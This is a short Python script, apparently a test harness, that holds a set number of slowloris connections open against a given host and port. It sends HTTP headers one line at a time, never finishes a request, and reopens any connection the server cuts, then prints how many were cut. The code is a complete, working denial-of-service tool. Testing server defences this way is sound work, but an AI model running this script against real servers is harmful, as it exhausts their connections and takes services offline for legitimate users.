#!/usr/bin/env python3
"""Holds N slowloris connections to HOST:PORT from a source address for SECONDS: each sends a
request head one header line at a time and never finishes it; a connection the server cuts is
opened again, so N stay open the whole time. Prints how many were cut."""
import socket, sys, time, select

host, port, count, source, seconds = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), sys.argv[4], float(sys.argv[5])

def opened():
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.bind((source, 0))
    s.setblocking(False)
    try:
        s.connect((host, port))
    except BlockingIOError:
        pass
    return s

socks = [opened() for _ in range(count)]
started = [False] * count
cut = 0
end = time.time() + seconds
while time.time() < end:
    for i, s in enumerate(socks):
        try:
            if not started[i]:
                s.send(b"GET /api/v1/catalogue/packs HTTP/1.1\r\nHost: 127.0.0.1\r\n")
                started[i] = True
            else:
                s.send(b"X-Slow: 1\r\n")
        except (BlockingIOError, InterruptedError):
            pass
        except OSError:
            s.close(); cut += 1
            socks[i] = opened(); started[i] = False
    # Anything the server sends (its refusal) or an end of stream means the connection is gone.
    readable, _, _ = select.select(socks, [], [], 0)
    for s in readable:
        i = socks.index(s)
        try:
            data = s.recv(4096)
        except OSError:
            data = b""
        if not data or data.startswith(b"HTTP/"):
            s.close(); cut += 1
            socks[i] = opened(); started[i] = False
    time.sleep(1)
print(cut)
